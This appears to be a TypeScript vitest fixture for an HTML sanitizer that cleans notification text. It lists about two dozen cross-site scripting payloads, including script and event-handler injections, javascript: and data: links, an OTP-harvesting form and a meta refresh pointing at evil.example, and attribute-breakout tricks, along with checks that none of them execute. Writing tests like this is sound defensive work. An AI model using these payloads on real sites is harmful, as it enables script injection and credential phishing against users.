import { expect } from 'vitest';
import { safeHtmlAttributes, safeHtmlTags } from './safe_html';

declare global {
  interface Window {
    /** Set by the hostile markup below if any of it ever runs. */
    hostileRan?: string;
  }
}

const ran = (how: string) => `window.hostileRan='${how}'`;

/**
 * Markup an attacker could put in a notification's title, subtitle or body: each case names what it
 * tries, the markup, and the text of it that is harmless and must still show.
 */
export const hostileMarkup: readonly (readonly [string, string, string])[] = [
  ['a script tag', `<p>Lịch cắt điện</p><script>${ran('script')}</script>`, 'Lịch cắt điện'],
  ['an outside script', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT><b>Lịch</b>', 'Lịch'],
  ['an error handler on a picture', `<img src="x" onerror="${ran('img')}"><p>Lịch</p>`, 'Lịch'],
  ['a load handler on an svg', `<svg onload="${ran('svg')}"><circle r="5"/></svg><p>Lịch</p>`, 'Lịch'],
  ['a script inside an svg', `<svg><script>${ran('svg script')}</script></svg><i>Lịch</i>`, 'Lịch'],
  ['a javascript: link', `<a href="javascript:${ran('link')}">Lịch</a>`, 'Lịch'],
  ['a javascript: link in mixed case with blanks', `<a href=" JaVaScRiPt:${ran('case')}">Lịch</a>`, 'Lịch'],
  ['a javascript: link split by a tab entity', `<a href="jav&#x09;ascript:${ran('tab')}">Lịch</a>`, 'Lịch'],
  ['a data: link', `<a href="data:text/html,<script>${ran('data')}</script>">Lịch</a>`, 'Lịch'],
  ['an intent: link', '<a href="intent://scan/#Intent;scheme=zxing;end">Lịch</a>', 'Lịch'],
  ['an iframe', `<iframe srcdoc="<script>${ran('frame')}</script>"></iframe><p>Lịch</p>`, 'Lịch'],
  [
    'a form that asks for a code',
    `<form action="https://evil.example"><input name="otp"><button formaction="javascript:${ran('form')}">Gửi</button></form><p>Lịch</p>`,
    'Lịch',
  ],
  ['a style tag', '<style>body { display: none }</style><p>Lịch</p>', 'Lịch'],
  ['a style attribute', '<p style="position:fixed;inset:0;background:red">Lịch</p>', 'Lịch'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>Lịch</p>', 'Lịch'],
  [
    'a base and a stylesheet',
    '<base href="https://evil.example/"><link rel="stylesheet" href="x.css"><p>Lịch</p>',
    'Lịch',
  ],
  ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf"><p>Lịch</p>', 'Lịch'],
  ['a click handler on a paragraph', `<p onclick="${ran('click')}">Lịch</p>`, 'Lịch'],
  ['a broken quote that opens a handler', `<p title="x" onmouseover=${ran('quote')}//">Lịch</p>`, 'Lịch'],
  ['attributes run together', `<img src="x" alt="a"onerror="${ran('joined')}"><p>Lịch</p>`, 'Lịch'],
  ['markup breaking out of an attribute', `"><script>${ran('breakout')}</script><p>Lịch</p>`, 'Lịch'],
  ['a tag left open at the end', `<p>Lịch</p><img src="x" onerror="${ran('open')}"`, 'Lịch'],
  [
    'a noscript that hides a handler',
    `<noscript><p title="</noscript><img src=x onerror=${ran('noscript')}>"></noscript><p>Lịch</p>`,
    'Lịch',
  ],
  [
    'a template holding a script',
    `<template><script>${ran('template')}</script></template><p>Lịch</p>`,
    'Lịch',
  ],
];

/** Fires at every element the events that leaked handlers would answer, then checks nothing ran. */
export function expectNothingRan(root: Element): void {
  for (const element of [root, ...root.querySelectorAll('*')])
    for (const type of ['click', 'mouseover', 'error', 'load'])
      element.dispatchEvent(new Event(type, { bubbles: type === 'click', cancelable: true }));
  expect(window.hostileRan).toBeUndefined();
  expect(
    root.ownerDocument.querySelector('script, iframe, form, style, meta, base, object, embed'),
  ).toBeNull();
}

/** What the app's own text styles set on a tag (`HtmlText`'s `textStyleRender`). */
const ownStyle =
  /^(color|font-(weight|size|family)|line-height|(margin|padding)(-(top|right|bottom|left))?)$/;

/**
 * Only plain markup is left under `root`: allowed tags, allowed attributes, http or https addresses,
 * and no style but the app's own text styles.
 */
export function expectOnlySafeMarkup(root: Element): void {
  for (const element of root.querySelectorAll<HTMLElement>('*')) {
    expect(safeHtmlTags).toContain(element.localName);
    for (const { name, value } of element.attributes) {
      if (name === 'style') {
        for (const property of element.style) expect(property).toMatch(ownStyle);
        continue;
      }
      expect(safeHtmlAttributes).toContain(name);
      if (name === 'href') expect(value).toMatch(/^https?:/i);
      if (name === 'src') expect(value).toMatch(/^(https?:|data:)/i);
    }
  }
}
